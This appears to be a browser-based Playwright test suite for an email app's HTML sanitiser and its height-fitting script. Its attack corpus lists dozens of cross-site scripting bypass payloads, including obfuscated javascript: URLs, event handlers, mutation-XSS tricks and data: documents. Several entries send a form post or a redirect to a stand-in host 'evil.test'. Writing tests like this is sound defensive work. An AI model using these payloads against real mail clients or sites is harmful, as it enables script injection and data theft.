import assert from "node:assert/strict";
import { after, before, describe, test } from "node:test";
import type { Browser, BrowserContext, Frame, Page } from "playwright-core";
import { wrapEmailHtmlDocument } from "../src/mail/mailHtml";
import { launchBrowser } from "./harness";

// Mail pages in a real browser, hosted as the app hosts them: as the whole page of the
// phone's web view (scripts on, the app's bridge injected before the page runs), and in the
// web build's frame (srcdoc, sandbox="allow-scripts"). No payload may run, open a dialog,
// navigate or reach the attacker's host, and the fit script must still report the height.

const MAIL_URL = "https://mail.test/";
const HOST_URL = "https://host.test/";
const EVIL = "evil.test";

// What every payload does when it runs: a message no height looks like, and a dialog.
const P = "top.postMessage('pwned','*');alert(1)";
const b64 = (text: string) => Buffer.from(text, "utf8").toString("base64");

const CORPUS: [string, string][] = [
  ["a script", `<p>hi</p><script>${P}</script>`],
  ["a nested script", `<scr<script>ipt>${P}</scr</script>ipt><<script>script>${P}<</script>/script>`],
  ["an unclosed script", `<p>before</p><script>${P}`],
  ["svg onload", `<svg/onload=${P}>`],
  ["an image onerror after slashes", `<img/src=x/onerror=${P}><img/src="x"/onerror=${P}>`],
  ["an image onerror", `<img src=x onerror="${P}">`],
  ["details ontoggle", `<details open ontoggle=${P}><summary>s</summary>x</details>`],
  ["a body onload", `<html><head></head><body onload="${P}"><p>x</p></body></html>`],
  ["a script link", `<a href="javascript:${P}">plain</a>`],
  ["an unquoted script link", `<a href=javascript:${P}>unquoted</a>`],
  ["an entity-encoded script link", `<a href="&#106;&#97;vascript&colon;${P}">entity</a>`],
  ["a tab in the scheme", `<a href="java&#x09;script:${P}">tab</a>`],
  [
    "xlink:href",
    `<svg width="100" height="40"><a xlink:href="javascript:${P}"><text x="10" y="20">xlink</text></a></svg>`,
  ],
  ["a form with a script action", `<form action="javascript:${P}"><input type="submit" value="go"></form>`],
  ["a button formaction", `<form><button formaction="javascript:${P}">go</button></form>`],
  [
    "a form posting away",
    `<form action="https://${EVIL}/steal" method="post"><input name="q" value="1"><input type="submit" value="send"></form>`,
  ],
  ["math beside style", `<math><style><img src=x onerror=${P}></style></math>`],
  ["svg beside style", `<svg><style><img src=x onerror=${P}></style></svg>`],
  ["a noscript that hides markup", `<noscript><p title="</noscript><img src=x onerror=${P}>"></noscript>`],
  ["a refresh to a script", `<meta http-equiv="refresh" content="0;url=javascript:${P}">`],
  ["a refresh away", `<meta http-equiv="refresh" content="0;url=https://${EVIL}/">`],
  ["a base", `<base href="https://${EVIL}/"><img src="pixel.png" width="1" height="1">`],
  ["a script base", `<base href="javascript:${P}//"><img src="pixel.png">`],
  ["CSS expression()", `<div style="width:expression(${P})">expr</div>`],
  [
    "CSS url(javascript:)",
    `<div style="background:url(javascript:${P})">css</div><style>body{background-image:url("javascript:${P}")}</style>`,
  ],
  ["a stylesheet from away", `<style>@import url(https://${EVIL}/x.css);</style><p>x</p>`],
  ["srcdoc", `<iframe srcdoc="<script>${P}</script>"></iframe>`],
  ["a frame with a script source", `<iframe src="javascript:${P}"></iframe>`],
  ["a data document link", `<a href="data:text/html,<script>${P}</script>">data link</a>`],
  ["a base64 data document link", `<a href="data:text/html;base64,${b64(`<script>${P}</script>`)}">data64 link</a>`],
  [
    "a data document in an object and an embed",
    `<object data="data:text/html;base64,${b64(`<script>${P}</script>`)}"></object><embed src="data:text/html,<script>${P}</script>">`,
  ],
  ["a data document as an image", `<img src="data:text/html;base64,${b64(`<script>${P}</script>`)}">`],
  ["a template", `<template><img src=x onerror=${P}></template>`],
];

const NEWSLETTER = `<!DOCTYPE html><html><head><style>.story td{font-family:Arial,sans-serif;font-size:15px;line-height:22px}</style></head>
<body style="margin:0;padding:0;background:#f4f4f4"><table width="600" cellpadding="0" cellspacing="0" border="0" bgcolor="#ffffff" class="story">
${Array.from(
  { length: 12 },
  (
    _,
    n,
  ) => `<tr><td style="padding:0"><img src="https://img.test/${n}.jpg" width="600" height="200" alt="" style="display:block"></td></tr>
<tr><td><h2 style="margin:0">Story ${n + 1}</h2><p>Spring concerts, a new night market and ten places for coffee, story ${n + 1}.</p><a href="https://news.test/${n}">Read more</a></td></tr>`,
).join("\n")}
</table></body></html>`;

let browser: Browser;
before(async () => {
  browser = await launchBrowser();
});
after(async () => {
  await browser.close();
});

interface Observed {
  /** Every message the page sent: heights, or what a payload sent. */
  messages: () => Promise<string[]>;
  dialogs: string[];
  navigations: string[];
  /** Requests to the attacker's host. */
  evil: string[];
  mail: Frame;
  close: () => Promise<void>;
}

async function phoneContext(
  observed: Pick<Observed, "dialogs" | "evil">,
  pages: Record<string, string>,
): Promise<BrowserContext> {
  const context = await browser.newContext({
    viewport: { width: 390, height: 844 },
    isMobile: true,
    hasTouch: true,
    deviceScaleFactor: 2,
  });
  // Nothing leaves the machine: the pages are answered here, everything else is not found.
  await context.route("**/*", (route) => {
    const url = route.request().url();
    if (new URL(url).hostname === EVIL) observed.evil.push(url);
    const body = pages[url];
    return body !== undefined
      ? route.fulfill({ status: 200, contentType: "text/html; charset=utf-8", body })
      : route.fulfill({ status: 404, body: "" });
  });
  context.on("page", (page) =>
    page.on("dialog", (dialog) => {
      observed.dialogs.push(dialog.message());
      dialog.dismiss().catch(() => undefined);
    }),
  );
  return context;
}

function watchNavigations(page: Page, navigations: string[]): void {
  page.on("request", (request) => {
    if (request.isNavigationRequest()) navigations.push(request.url());
  });
}

/** The document as the whole page of the phone's web view, with the app's bridge. */
async function asPhonePage(html: string): Promise<Observed> {
  const observed = { dialogs: [] as string[], evil: [] as string[], navigations: [] as string[] };
  const context = await phoneContext(observed, { [MAIL_URL]: wrapEmailHtmlDocument(html) });
  await context.addInitScript({ content: PHONE_BRIDGE });
  const page = await context.newPage();
  await page.goto(MAIL_URL);
  watchNavigations(page, observed.navigations);
  return {
    ...observed,
    mail: page.mainFrame(),
    messages: () => seenBy(page),
    close: () => context.close(),
  };
}

/** The document in the web build's frame: srcdoc in a sandbox that allows scripts only. */
async function inWebFrame(html: string): Promise<Observed> {
  const observed = { dialogs: [] as string[], evil: [] as string[], navigations: [] as string[] };
  const host = `<!DOCTYPE html><html><body style="margin:0"><iframe id="mail" sandbox="allow-scripts" style="width:390px;height:80px;border:0"></iframe>
<script>window.__seen = []; addEventListener("message", function (event) { __seen.push(String(event.data)); });</script></body></html>`;
  const context = await phoneContext(observed, { [HOST_URL]: host });
  const page = await context.newPage();
  await page.goto(HOST_URL);
  const loaded = page.waitForEvent("framenavigated", (frame) => frame.url() === "about:srcdoc");
  await page.evaluate((doc) => {
    (document.getElementById("mail") as HTMLIFrameElement).srcdoc = doc;
  }, wrapEmailHtmlDocument(html));
  const mail = await loaded;
  await mail.waitForLoadState("load");
  watchNavigations(page, observed.navigations);
  return {
    ...observed,
    mail,
    messages: () => seenBy(page),
    close: () => context.close(),
  };
}

// The phone web view's bridge, in place before the page runs; a text, as the page runs it.
const PHONE_BRIDGE = `window.__seen = [];
window.ReactNativeWebView = { postMessage: function (text) { window.__seen.push(String(text)); } };
window.addEventListener("message", function (event) { window.__seen.push("window message: " + String(event.data)); });`;

// A page that navigated away has lost what it saw: that is a finding, not a crash.
function seenBy(page: Page): Promise<string[]> {
  return page
    .evaluate(() => (window as unknown as { __seen: string[] }).__seen.slice())
    .catch(() => ["(the page was replaced)"]);
}

const isHeight = (message: string) => /^[1-9]\d*$/.test(message);

async function waitForHeight(observed: Observed): Promise<string[]> {
  for (let i = 0; i < 50; i += 1) {
    const messages = await observed.messages();
    if (messages.some(isHeight)) return messages;
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  return observed.messages();
}

/** Taps everything a person could tap, then waits past the page's timers and any refresh. */
async function tapEverything(mail: Frame): Promise<void> {
  const targets = mail.locator("a, button, input, summary, text");
  const count = await targets.count();
  for (let i = 0; i < count; i += 1)
    await targets
      .nth(i)
      .click({ timeout: 500, force: true })
      .catch(() => undefined);
  await new Promise((resolve) => setTimeout(resolve, 800));
}

/** What went wrong with one case, or nothing. */
async function attackOutcome(host: (html: string) => Promise<Observed>, html: string): Promise<string[]> {
  const observed = await host(html);
  try {
    await waitForHeight(observed);
    await tapEverything(observed.mail);
    const messages = await observed.messages();
    const problems: string[] = [];
    const foreign = messages.filter((message) => !isHeight(message));
    if (foreign.length > 0) problems.push(`messages ${JSON.stringify(foreign)}`);
    if (!messages.some(isHeight)) problems.push("no height was reported");
    if (observed.dialogs.length > 0) problems.push(`dialogs ${JSON.stringify(observed.dialogs)}`);
    if (observed.navigations.length > 0) problems.push(`navigated to ${JSON.stringify(observed.navigations)}`);
    if (observed.evil.length > 0) problems.push(`reached ${JSON.stringify(observed.evil)}`);
    return problems;
  } finally {
    await observed.close();
  }
}

async function runCorpus(host: (html: string) => Promise<Observed>): Promise<Record<string, string[]>> {
  const failures: Record<string, string[]> = {};
  // A few pages at a time: each waits on its own timers.
  for (let start = 0; start < CORPUS.length; start += 6) {
    await Promise.all(
      CORPUS.slice(start, start + 6).map(async ([name, html]) => {
        const problems = await attackOutcome(host, html);
        if (problems.length > 0) failures[name] = problems;
      }),
    );
  }
  return failures;
}

describe("the attack corpus", () => {
  test("runs nothing as the phone's web view page", async () => {
    assert.deepEqual(await runCorpus(asPhonePage), {});
  });

  test("runs nothing in the web build's sandboxed frame", async () => {
    assert.deepEqual(await runCorpus(inWebFrame), {});
  });

  test("the page policy alone stops markup that got past cleaning, and still lets the fit script run", async () => {
    const wrapped = wrapEmailHtmlDocument("<p>hello</p>");
    const smuggled = wrapped.replace(
      "<p>hello</p>",
      `<p>hello</p><script>${P}</script><img src=x onerror="${P}"><a href="javascript:${P}">tap</a>`,
    );
    const observed = { dialogs: [] as string[], evil: [] as string[], navigations: [] as string[] };
    const context = await phoneContext(observed, { [MAIL_URL]: smuggled });
    await context.addInitScript({ content: PHONE_BRIDGE });
    try {
      const page = await context.newPage();
      await page.goto(MAIL_URL);
      await page.locator("a").click({ force: true });
      await page.waitForTimeout(800);
      const seen = await page.evaluate(() => (window as unknown as { __seen: string[] }).__seen.slice());
      assert.ok(seen.some(isHeight), `no height in ${JSON.stringify(seen)}`);
      assert.deepEqual(
        seen.filter((message) => !isHeight(message)),
        [],
      );
      assert.deepEqual(observed.dialogs, []);
    } finally {
      await context.close();
    }
  });
});

describe("the fit script", () => {
  for (const [name, host] of [
    ["the phone's web view", asPhonePage],
    ["the web build's frame", inWebFrame],
  ] as const) {
    test(`zooms a 600 px newsletter to the view and reports its height, in ${name}`, async () => {
      const observed = await host(NEWSLETTER);
      try {
        await waitForHeight(observed);
        await new Promise((resolve) => setTimeout(resolve, 800));
        const heights = (await observed.messages()).filter(isHeight).map(Number);
        assert.ok(heights.length > 0, "no height was reported");
        const page = await observed.mail.evaluate(() => ({
          height: Math.ceil(document.body.getBoundingClientRect().height),
          zoom: Number(document.body.style.zoom),
          scrollWidth: document.documentElement.scrollWidth,
          viewWidth: document.documentElement.clientWidth,
        }));
        assert.ok(page.zoom > 0 && page.zoom < 1, `zoom ${page.zoom}`);
        assert.ok(
          page.scrollWidth <= page.viewWidth + 1,
          `${page.scrollWidth} px of content in a ${page.viewWidth} px view`,
        );
        assert.ok(page.height > 1000, `height ${page.height}`);
        assert.ok(
          Math.abs(heights[heights.length - 1] - page.height) < 2,
          `reported ${heights.join(", ")}; the page is ${page.height} px`,
        );
      } finally {
        await observed.close();
      }
    });
  }

  test("reports a plain mail's height with its 16 px padding and no zoom", async () => {
    const observed = await inWebFrame("<p>Hello,</p><p>see you on Friday.</p>");
    try {
      const heights = (await waitForHeight(observed)).filter(isHeight).map(Number);
      const page = await observed.mail.evaluate(() => ({
        height: Math.ceil(document.body.getBoundingClientRect().height),
        padding: getComputedStyle(document.body).paddingTop,
        zoom: document.body.style.zoom,
      }));
      assert.equal(page.padding, "16px");
      assert.equal(page.zoom, "1");
      assert.ok(
        Math.abs(heights[heights.length - 1] - page.height) < 2,
        `reported ${heights.join(", ")}; the page is ${page.height} px`,
      );
    } finally {
      await observed.close();
    }
  });
});
